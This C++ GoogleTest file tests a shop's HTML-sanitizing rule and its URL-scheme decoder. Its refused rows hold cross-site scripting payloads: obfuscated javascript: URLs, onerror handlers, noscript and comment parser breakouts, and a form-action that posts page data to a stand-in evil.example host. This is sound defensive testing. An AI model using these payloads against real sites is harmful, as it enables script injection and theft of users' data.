// The safety rule of shop HTML: every refused case is well-formed XML, so the refusal comes from
// the rule and not from the tokenizer; the accepted cases are what editors really write.
#include <gtest/gtest.h>

#include <string>

#include "product/safe_markup.hpp"
#include "product/xhtml.hpp"
#include "product/xml_tokenizer.hpp"

namespace qel::product {
namespace {

// One row of the table, turned into a test of its own when the suite is instantiated. The type
// sits in the unnamed namespace, so another test source may define a different Case in the same
// outer namespace without a clash at link time.
struct Case {
  // Becomes the last part of the generated test name, so it must be unique in the table and hold
  // just letters, digits and underscores. GoogleTest rejects duplicates and other characters when
  // it registers the tests.
  const char* name;
  std::string text;
  // The expected verdict. A false here asks for more than a refusal: the text must also pass
  // isValidXHTML, so a row such as "<br>" does not belong in this table but in the test of broken
  // markup further down.
  bool safe;
};

// Holds no state and exists to bind the parameter type. Running each row as a separate test means
// that one failure does not hide the rest, and a single row can be picked by its name.
class SafeMarkupTest : public testing::TestWithParam<Case> {};

// The rows come in near pairs that mark the edges of the rule. Names are matched without prefix or
// letter case, so "x:script" and "ScRiPt" are both refused. The handler check looks at how an
// attribute name starts: "x:onclick" and a bare "on" are refused, while "data-on" and the value
// "online" pass. When changing one side of such a pair, check the other as well.
TEST_P(SafeMarkupTest, Check) {
  const Case& c = GetParam();
  // For URL attributes the position of the first colon decides. In "/path/a:b?c=d:e#f:g" a slash
  // comes first, so the value is a relative path and passes. In "foo:bar" the colon ends a scheme
  // outside the four permitted ones, so it is refused.
  EXPECT_EQ(isSafeMarkup(c.text), c.safe) << c.text;
  if (!c.safe) {
    // Without this check a typing slip in a row could produce the expected refusal for the wrong
    // reason. Take comment_abrupt: XML reads one comment from "<!--" up to the later "-->", which
    // hides the img and leaves a valid paragraph, so only the rule can refuse it. An HTML parser
    // would already end that comment at "<!-->" and see the img.
    EXPECT_TRUE(isValidXHTML(c.text)) << "not a case of the rule: " << c.text;
  }
}

// clang-format off
const Case kCases[] = {
    // What editors write stays accepted.
    {"paragraphs", "<p>Mocny <strong>kubek</strong></p><ul><li>350&#160;ml</li></ul>", true},
    {"image_relative", "<p><img src=\"/img/a.jpg\" alt=\"\" /></p>", true},
    {"image_https", "<img src=\"https://cdn.example.com/a.png\"/>", true},
    {"link_http_upper_scheme", "<a href=\"HTTP://example.com/\">x</a>", true},
    {"link_mailto", "<a href=\"mailto:shop@example.com\">x</a>", true},
    {"link_tel", "<a href=\"tel:+48123456789\">x</a>", true},
    {"link_relative_with_colon_later", "<a href=\"/path/a:b?c=d:e#f:g\">x</a>", true},
    {"link_query_only", "<a href=\"?page=2\">x</a>", true},
    {"link_fragment", "<a href=\"#top\">x</a>", true},
    {"link_protocol_relative", "<a href=\"//example.com/x\">x</a>", true},
    {"link_empty", "<a href=\"\">x</a>", true},
    {"inline_style_attribute", "<p style=\"color:red\">x</p>", true},
    {"table_layout", "<table><tr><td colspan=\"2\">x</td></tr></table>", true},
    {"attribute_starting_like_on_elsewhere", "<p data-on=\"1\" class=\"online\">x</p>", true},
    {"word_comment", "<!--[if gte mso 9]><xml>x</xml><![endif]--><p>x</p>", true},
    {"comment_with_gt", "<p><!-- a > b --></p>", true},
    {"cdata_plain", "<p><![CDATA[a < b & c]]></p>", true},
    {"pi_plain", "<?php echo 1; ?><p>x</p>", true},
    {"doctype_plain", "<!DOCTYPE html><p>x</p>", true},
    {"declaration", "<?xml version=\"1.0\" encoding=\"UTF-8\"?><p>x</p>", true},
    {"custom_prefixed_names", "<foo:bar-baz.1 _a=\"1\"></foo:bar-baz.1>", true},
    {"script_word_in_text", "<p>no &lt;script&gt; here, javascript: is text</p>", true},

    // Elements that run or embed code or documents, in any letter case and with any prefix.
    {"script", "<p>x</p><script>alert(1)</script>", false},
    {"script_self_closing", "<script src=\"/x.js\"/>", false},
    {"script_upper", "<SCRIPT>alert(1)</SCRIPT>", false},
    {"script_mixed_case", "<ScRiPt>alert(1)</ScRiPt>", false},
    {"script_prefixed", "<h:script xmlns:h=\"http://www.w3.org/1999/xhtml\">x</h:script>", false},
    {"script_prefixed_no_xmlns", "<x:script>alert(1)</x:script>", false},
    {"script_nested", "<div><p><script>alert(1)</script></p></div>", false},
    {"style", "<style>p{color:red}</style>", false},
    {"iframe", "<iframe src=\"https://example.com/\"></iframe>", false},
    {"frame", "<frame src=\"/a\"/>", false},
    {"frameset", "<frameset><frame/></frameset>", false},
    {"object", "<object data=\"/a.swf\"></object>", false},
    {"embed", "<embed src=\"/a.swf\"/>", false},
    {"applet", "<applet code=\"A\"></applet>", false},
    {"base", "<base href=\"https://evil.example/\"/>", false},
    {"link", "<link rel=\"stylesheet\" href=\"/a.css\"/>", false},
    {"meta_refresh", "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\"/>", false},
    {"form", "<form><input name=\"q\"/></form>", false},
    {"svg", "<svg><circle r=\"1\"/></svg>", false},
    {"svg_upper", "<SVG/>", false},
    {"math", "<math><mi>x</mi></math>", false},
    // Raw-text elements, where HTML would end the element inside a comment XML finds inert.
    {"noscript_comment_breakout",
     "<noscript><!-- </noscript><img src=x onerror=alert(1)> --></noscript>", false},
    {"noembed", "<noembed>x</noembed>", false},
    {"noframes", "<noframes>x</noframes>", false},
    {"xmp", "<xmp>x</xmp>", false},
    {"textarea", "<textarea>x</textarea>", false},
    {"title", "<title>x</title>", false},
    {"plaintext", "<plaintext/>", false},

    // Event handlers, srcdoc, namespace declarations.
    {"onerror", "<img src=\"x\" onerror=\"alert(document.domain)\"/>", false},
    {"onclick_upper", "<p ONCLICK=\"alert(1)\">x</p>", false},
    {"onmouseover_mixed", "<a href=\"/\" OnMouseOver=\"alert(1)\">x</a>", false},
    {"on_prefixed", "<p x:onclick=\"alert(1)\">x</p>", false},
    {"on_bare", "<p on=\"x\">x</p>", false},
    {"srcdoc", "<div srcdoc=\"&lt;script&gt;alert(1)&lt;/script&gt;\">x</div>", false},
    {"srcdoc_upper", "<div SRCDOC=\"x\">x</div>", false},
    {"xmlns_default", "<p xmlns=\"http://www.w3.org/2000/svg\">x</p>", false},
    {"xmlns_prefix", "<p xmlns:s=\"http://www.w3.org/2000/svg\">x</p>", false},

    // Schemes other than http, https, mailto and tel in every URL attribute.
    {"href_javascript", "<a href=\"javascript:alert(1)\">x</a>", false},
    {"href_javascript_upper", "<a href=\"JAVASCRIPT:alert(1)\">x</a>", false},
    {"href_hex_reference", "<a href=\"jav&#x61;script:alert(1)\">x</a>", false},
    {"href_decimal_reference", "<a href=\"&#106;avascript:alert(1)\">x</a>", false},
    {"href_colon_reference", "<a href=\"javascript&#58;alert(1)\">x</a>", false},
    {"href_tab", "<a href=\"java\tscript:alert(1)\">x</a>", false},
    {"href_tab_reference", "<a href=\"java&#9;script:alert(1)\">x</a>", false},
    {"href_newline_reference", "<a href=\"java&#x0A;script:alert(1)\">x</a>", false},
    {"href_carriage_return", "<a href=\"java\rscript:alert(1)\">x</a>", false},
    {"href_leading_spaces", "<a href=\"  javascript:alert(1)\">x</a>", false},
    {"href_leading_newline", "<a href=\"\njavascript:alert(1)\">x</a>", false},
    {"href_control_reference", "<a href=\"&#x7F;javascript:alert(1)\">x</a>", false},
    {"href_vbscript", "<a href=\"vbscript:msgbox(1)\">x</a>", false},
    {"href_data", "<a href=\"data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;\">x</a>", false},
    {"href_file", "<a href=\"file:///etc/passwd\">x</a>", false},
    {"href_unknown_scheme", "<a href=\"foo:bar\">x</a>", false},
    {"href_prefixed_element", "<x:a href=\"javascript:alert(1)\">x</x:a>", false},
    {"img_src_data", "<img src=\"data:image/png;base64,iVBORw0KGgo=\"/>", false},
    {"src_javascript", "<img src=\"javascript:alert(1)\"/>", false},
    {"action", "<div action=\"javascript:alert(1)\">x</div>", false},
    {"formaction", "<button formaction=\"javascript:alert(1)\">x</button>", false},
    {"formaction_upper", "<button FORMACTION=\"javascript:alert(1)\">x</button>", false},
    {"xlink_href", "<a xlink:href=\"javascript:alert(1)\">x</a>", false},
    {"poster", "<video poster=\"javascript:alert(1)\"></video>", false},
    {"background", "<table background=\"javascript:alert(1)\"><tr><td>x</td></tr></table>", false},
    {"href_upper_attribute", "<a HREF=\"javascript:alert(1)\">x</a>", false},

    // Form controls and form attributes: they join the page's own forms and post them away.
    {"button_formaction_https",
     "<p><button form=\"f1\" formaction=\"https://evil.example/steal\" formmethod=\"post\">"
     "Buy</button></p>", false},
    {"input_joins_page_form", "<p><input form=\"checkout\" value=\"1\"/></p>", false},
    {"select", "<select><option>a</option></select>", false},
    {"optgroup", "<optgroup label=\"x\"></optgroup>", false},
    {"datalist", "<datalist><option value=\"x\"/></datalist>", false},
    {"output", "<output>x</output>", false},
    {"fieldset_legend", "<fieldset><legend>x</legend></fieldset>", false},
    {"legend_alone", "<legend>x</legend>", false},
    {"button_upper", "<BUTTON>x</BUTTON>", false},
    {"form_attribute_on_any_element", "<p form=\"checkout\">x</p>", false},
    {"formtarget_on_link", "<a href=\"/x\" formtarget=\"_top\">x</a>", false},
    {"label_for", "<label for=\"email\">x</label>", false},
    {"label_without_for", "<p><label>Pojemność</label> 350 ml</p>", true},
    {"for_elsewhere", "<p for=\"x\">x</p>", true},

    // id and name are refused outright (DOM clobbering of the page's scripts).
    {"id", "<p id=\"config\">x</p>", false},
    {"id_upper", "<p ID=\"x\">x</p>", false},
    {"name_on_link", "<a name=\"top\" href=\"#x\">x</a>", false},
    {"name_on_image", "<img name=\"cookie\" src=\"/a.png\"/>", false},

    // Styles that stay in their box are kept; the overlay of a whole page is not.
    {"style_colours_fonts",
     "<p style=\"color: #a00; background-color: rgb(255, 240, 240); font-family: 'Noto Sans', "
     "serif; font-size: 1.2em; font-weight: bold\">x</p>", true},
    {"style_spacing_borders_sizes",
     "<div style=\"margin: 0 auto; padding: 4px 8px; border: 1px solid #ccc; "
     "border-radius: 4px; width: 50%; max-width: 600px; text-align: center;\">x</div>", true},
    {"style_list_and_alignment",
     "<ul style=\"list-style-type: square; list-style-position: inside\"><li "
     "style=\"vertical-align: top; line-height: 1.5; font: italic 12px/1.4 serif\">x</li></ul>",
     true},
    {"style_hsl_and_short_hex", "<p style=\"color: hsl(120deg, 50%, 30%); border-color: #fff\">x</p>",
     true},
    {"style_overlay",
     "<a href=\"https://evil.example/\" style=\"position:fixed;inset:0;opacity:0\">x</a>", false},
    {"style_position", "<p style=\"position: absolute\">x</p>", false},
    {"style_opacity", "<p style=\"color: red; opacity: 0\">x</p>", false},
    {"style_z_index", "<p style=\"z-index: 9999\">x</p>", false},
    {"style_transform", "<p style=\"transform: translate(0, -500px)\">x</p>", false},
    {"style_filter", "<p style=\"filter: blur(0)\">x</p>", false},
    {"style_display_none", "<p style=\"display: none\">x</p>", false},
    {"style_visibility", "<p style=\"visibility: hidden\">x</p>", false},
    {"style_url", "<p style=\"background-color: url(https://evil.example/x)\">x</p>", false},
    {"style_url_in_a_string", "<p style=\"font-family: 'url(x)'\">x</p>", false},
    {"style_expression", "<p style=\"width: expression(alert(1))\">x</p>", false},
    {"style_var", "<p style=\"color: var(--x)\">x</p>", false},
    {"style_calc", "<p style=\"width: calc(100vw)\">x</p>", false},
    {"style_import", "<p style=\"@import 'x'; color: red\">x</p>", false},
    {"style_important", "<p style=\"color: red !important\">x</p>", false},
    {"style_escape", "<p style=\"po\\73 ition: fixed\">x</p>", false},
    {"style_comment", "<p style=\"posi/**/tion: fixed\">x</p>", false},
    {"style_reference_spelled", "<p style=\"position&#58; fixed\">x</p>", false},
    {"style_negative_margin", "<p style=\"margin-top: -9999px\">x</p>", false},
    {"style_negative_indent", "<p style=\"text-indent: -.5em\">x</p>", false},
    {"style_viewport_units", "<p style=\"width: 100vw; height: 100vh\">x</p>", false},
    {"style_transparent", "<p style=\"color: transparent\">x</p>", false},
    {"style_alpha_colour", "<p style=\"color: rgb(0 0 0 / 0)\">x</p>", false},
    {"style_rgba", "<p style=\"color: rgba(0, 0, 0, 0)\">x</p>", false},
    {"style_no_colon", "<p style=\"color red\">x</p>", false},
    {"style_empty_value", "<p style=\"color:\">x</p>", false},
    {"style_upper_property", "<p style=\"COLOR: Red\">x</p>", true},
    {"style_empty", "<p style=\"\">x</p>", true},

    // Constructs an HTML parser ends earlier than XML does, hiding markup from the rule.
    {"comment_abrupt", "<!--><img src=\"x\" onerror=\"alert(1)\"/>--><p>x</p>", false},
    {"comment_abrupt_dash", "<!---><p>x</p>--><p>y</p>", false},
    {"cdata_with_gt", "<p><![CDATA[><img src=x onerror=alert(1)>]]></p>", false},
    {"pi_with_gt", "<?x ><img src=x onerror=alert(1)>?><p>x</p>", false},
    {"doctype_literal_with_gt",
     "<!DOCTYPE x SYSTEM \"><img src=x onerror=alert(1)>\"><p>x</p>", false},
    {"doctype_subset_with_gt", "<!DOCTYPE x [ <!ENTITY e \"x\"> ]><p>x</p>", false},
};
// clang-format on

INSTANTIATE_TEST_SUITE_P(Markup, SafeMarkupTest, testing::ValuesIn(kCases),
                         [](const testing::TestParamInfo<Case>& info) { return info.param.name; });

// Not well-formed is never safe, whatever it holds.
TEST(SafeMarkupWellFormedness, BrokenMarkupIsRefused) {
  // An open paragraph, an entity that XML does not predefine, an empty element without its slash
  // and an unquoted value. None holds a forbidden element, handler or scheme, so the refusal can
  // come only from the check for well-formed markup.
  for (const char* text : {"<p>open", "<p>a&nbsp;b</p>", "<br>", "<a href=x>l</a>"}) {
    EXPECT_FALSE(isSafeMarkup(text)) << text;
  }
}

// One attribute value as written, references not yet decoded.
TEST(SafeMarkupURL, SchemeIsReadAfterDecodingAndDroppingControls) {
  struct UrlCase {
    // The value as it stands between the quotes. Decoding happens inside the function, so callers
    // must not decode first: a second pass would turn the harmless text "&amp;#58;" into a colon.
    const char* raw;
    bool allowed;
  } cases[] = {
      {"https://example.com/", true},
      {"Https://example.com/", true},
      {"mailto:a@b", true},
      {"TEL:123", true},
      {"page.html", true},
      {"./javascript:alert(1)", true},  // a relative path whose segment holds a colon
      {"\x01javascript:alert(1)", false},
      {"jav&#x09;ascript:x", false},
      {"ja&#x20;va&#13;scr&#10;ipt:x", false},
      {"&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;x", false},
      {"java\\script:x", false},     // not a scheme a browser reads, and not one we take
      {"h&#x74;tps://ok.example/", true},
      {":nothing", false},
  };
  // Traced for one row: "ja&#x20;va&#13;scr&#10;ipt:x" decodes to letters with a space, a carriage
  // return and a line feed among them; dropping these leaves "javascript:x", which is refused. A
  // value without a colon, such as "page.html", is relative and passes. An empty scheme, as in
  // ":nothing", is not taken for a relative path.
  for (const auto& c : cases) EXPECT_EQ(isAllowedURL(c.raw), c.allowed) << c.raw;
}

// Values are compared as the browser reads them: every reference form decoded to UTF-8.
TEST(SafeMarkupURL, ReferencesDecodeToTheirCharacters) {
  // The rows cover UTF-8 lengths from one to four bytes. Hexadecimal 17C and decimal 380 are the
  // same number and must give the same two bytes, C5 BC; 20AC takes three bytes and 1F600 takes
  // four.
  struct DecodeCase {
    const char* raw;
    // Decoding is a single pass over the input. "a&amp;b&#59;c" becomes "a&b;c", and the new "&b;"
    // is not read again as a reference.
    std::string decoded;
  } cases[] = {
      {"&lt;&gt;&amp;&apos;&quot;", "<>&'\""},
      {"&#106;&#x61;&#X61;", "ja&#X61;"},  // the tokenizer refuses the capital X
      {"&#x17C;&#380;", "\xC5\xBC\xC5\xBC"},
      {"&#x20AC;&#x1F600;", "\xE2\x82\xAC\xF0\x9F\x98\x80"},
      {"a&amp;b&#59;c", "a&b;c"},
      {"no references", "no references"},
  };
  // A form the decoder does not know is copied unchanged and raises no error, as "&#X61;" shows.
  // Code that needs such input refused has to run the tokenizer's check too.
  for (const auto& c : cases) EXPECT_EQ(DecodeXmlReferences(c.raw), c.decoded) << c.raw;
}

}  // namespace
}  // namespace qel::product
